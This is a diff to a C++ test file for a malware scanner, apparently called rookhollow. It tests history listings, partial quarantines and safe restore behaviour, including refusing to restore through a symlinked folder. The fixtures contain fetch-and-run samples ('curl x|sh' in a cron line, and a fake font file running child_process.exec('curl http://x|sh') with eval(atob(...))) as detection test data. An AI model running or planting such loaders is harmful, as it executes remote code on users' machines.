@@ -1,5 +1,6 @@
 // rookhollow:allow-signatures (the quarantine fixture below carries a campaign signature)
 #include <gtest/gtest.h>
+#include <unistd.h>
 
 #include <cstdlib>
 #include <fstream>
@@ -204,7 +205,7 @@ std::vector<Event> default_view_events() {
   dry.Path = "/p/x\tjs";
   dry.Action = "quarantine";
   dry.OK = false;
-  dry.Data = {{"dry_run", true}};
+  dry.Data = {{"dry_run", true}, {"partial", true}};
   ev.push_back(dry);
   Event sweep = event("2026-10-01T09:34:00Z", "sweep");
   sweep.Title = "full sweep";
@@ -246,7 +247,7 @@ TEST(HistoryView, DefaultViewCollapsesAndListsActions) {
       "  2026-10-01 09:32 ERROR       quick pass panicked                          \n"
       "      note: boom\\x1b[2J\n"
       "  2026-10-01 09:33 quarantine  X                                            "
-      "/p/x\\tjs  [failed]  [dry-run]\n"
+      "/p/x\\tjs  [failed]  [partial]  [dry-run]\n"
       "\n"
       "  rookhollow history --all | --details | --severity critical | --since 7d | --kind "
       "sweep | --path TEXT | --archive\n"
@@ -272,7 +273,7 @@ TEST(HistoryView, DefaultViewLimitAndDetails) {
       "  ACTIONS AND DECISIONS\n"
       "  when             action      threat                                       target\n"
       "  2026-10-01 09:33 quarantine  X                                            "
-      "/p/x\\tjs  [failed]  [dry-run]\n"
+      "/p/x\\tjs  [failed]  [partial]  [dry-run]\n"
       "      via: cli, v0.5.3, indicators 2026.1\n"
       "\n"
       "  rookhollow history --all | --details | --severity critical | --since 7d | --kind "
@@ -383,12 +384,19 @@ std::vector<protect::Entry> history_entries() {
   task.Title = "T";
   task.Threat = "T";
   task.DryRun = true;
+  protect::Entry partial;
+  partial.TS = "2026-10-01T09:32:30";
+  partial.Type = "quarantine";
+  partial.Original = "/p/rat";
+  partial.Copy = "/q/2/rat";
+  partial.Threat = "Backdoor:Script/PolinRider.Persist";
+  partial.Partial = true;
   protect::Entry cron;
   cron.TS = "2026-10-01T09:33:00";
   cron.Type = "cron";
   cron.Line = "* * * * * curl x|sh";
   cron.Threat = "Backdoor:Script/PolinRider.Persist";
-  return {clean, kill, task, cron};
+  return {clean, kill, task, partial, cron};
 }
 
 const char* const kHistoryTable =
@@ -401,6 +409,8 @@ const char* const kHistoryTable =
     "      why: cmdline marker\n"
     "  2026-10-01T09:32:00 schtask     T                                      EvilTask  "
     "[dry-run]\n"
+    "  2026-10-01T09:32:30 quarantine  Backdoor:Script/PolinRider.Persist     /p/rat  "
+    "[partial]\n"
     "  2026-10-01T09:33:00 cron        Backdoor:Script/PolinRider.Persist     "
     "* * * * * curl x|sh\n"
     "\n  rookhollow history --details | --restore <path> | --allow <path> | --remove <path>\n";
@@ -424,6 +434,9 @@ TEST(HistoryView, ProtectionHistoryTable) {
             "      cmd: node evil.js\n"
             "  2026-10-01T09:32:00 schtask     T                                      EvilTask  "
             "[dry-run]\n"
+            "  2026-10-01T09:32:30 quarantine  Backdoor:Script/PolinRider.Persist     /p/rat  "
+            "[partial]\n"
+            "      copy: /q/2/rat\n"
             "  2026-10-01T09:33:00 cron        Backdoor:Script/PolinRider.Persist     "
             "* * * * * curl x|sh\n"
             "\n  rookhollow history --details | --restore <path> | --allow <path> | --remove "
@@ -741,6 +754,76 @@ TEST_F(Quarantined, RemoveCountsCopies) {
       purge.out.find("action              purge  user removed from quarantine  " + target() + "\n"),
       std::string::npos)
       << purge.out;
+}
+
+TEST_F(Quarantined, RestoreMovesTheUsersNewFileAsideFirst) {
+  write_file(target(), "module.exports = { mine: true };\n");
+  CliResult r = data_.run({"restore", target()});
+  EXPECT_EQ(r.code, 0);
+  const std::string head = "  + Restored " + target() +
+                           ". It is malicious as far as the scanner knows: re-scan before use.\n"
+                           "  i What was at " +
+                           target() + " differed from the quarantined copy and was moved aside to ";
+  ASSERT_TRUE(r.out.starts_with(head)) << r.out;
+  EXPECT_TRUE(r.out.ends_with("; get it back with: rookhollow restore " + target() + "\n"));
+  const std::string aside = r.out.substr(head.size(), r.out.find(';', head.size()) - head.size());
+  EXPECT_EQ(read_file(aside), "module.exports = { mine: true };\n");
+  EXPECT_EQ(read_file(target()), std::string(kClean) + kPayload);
+
+  // The command it names brings the user's file back.
+  EXPECT_EQ(data_.run({"restore", target()}).code, 0);
+  EXPECT_EQ(read_file(target()), "module.exports = { mine: true };\n");
+}
+
+// A font loader quarantined by a real scan.
+class QuarantinedFont : public ::testing::Test {
+ protected:
+  void SetUp() override {
+    write_file(repo_.path() + "/package.json", "{\"name\":\"x\"}\n");
+    write_file(font(), kLoader);
+    CliResult r = data_.run({"scan", "--fix", "--no-system", repo_.path()});
+    ASSERT_FALSE(base::fs::Exists(font())) << r.out;
+  }
+  std::string fonts() const { return repo_.path() + "/public/fonts"; }
+  std::string font() const { return fonts() + "/fa-solid-400.woff2"; }
+
+  static constexpr const char* kLoader =
+      "const a=require('child_process');a.exec('curl http://x|sh');"
+      "function f(){return eval(atob('aGk='))}\n";
+  base::fs::TempDir repo_{"rh-hist-font-"};
+  base::fs::TempDir outside_{"rh-hist-outside-"};
+  DataDir data_;
+};
+
+TEST_F(QuarantinedFont, RestoreRefusesALinkedFolderAndWritesNothingOutside) {
+  ASSERT_TRUE(base::fs::RemoveAll(fonts()));
+  ASSERT_EQ(::symlink(outside_.path().c_str(), fonts().c_str()), 0);
+  CliResult r = data_.run({"restore", font()});
+  EXPECT_EQ(r.code, 1);
+  EXPECT_TRUE(r.out.starts_with("  x Not restored: " + fonts() +
+                                " is a symbolic link (the copy stays in " + data_.dir() +
+                                "/quarantine/"))
+      << r.out;
+  EXPECT_TRUE(base::fs::ReadDir(outside_.path())->empty());
+
+  // Back as a real folder, the font comes back there.
+  ASSERT_TRUE(base::fs::Remove(fonts()));
+  ASSERT_TRUE(base::fs::MkdirAll(fonts(), 0755));
+  EXPECT_EQ(data_.run({"restore", font()}).code, 0);
+  EXPECT_EQ(read_file(font()), kLoader);
+}
+
+TEST(HistoryCommand, ANameThatIsNotUTF8IsFoundAgainByItsBytes) {
+  base::fs::TempDir repo("rh-hist-raw-");
+  DataDir d;
+  const std::string font = repo.path() + "/inv\xff\xfe.woff2";
+  write_file(repo.path() + "/package.json", "{\"name\":\"x\"}\n");
+  write_file(font, "const a=require('child_process');a.exec('curl http://x|sh');\n");
+  (void)d.run({"scan", "--fix", "--no-system", repo.path()});
+  ASSERT_FALSE(base::fs::Exists(font));
+  CliResult r = d.run({"history", "--restore", font});
+  EXPECT_EQ(r.code, 0) << r.out;
+  EXPECT_EQ(read_file(font), "const a=require('child_process');a.exec('curl http://x|sh');\n");
 }
 
 TEST_F(Quarantined, OneCopyIsSingular) {
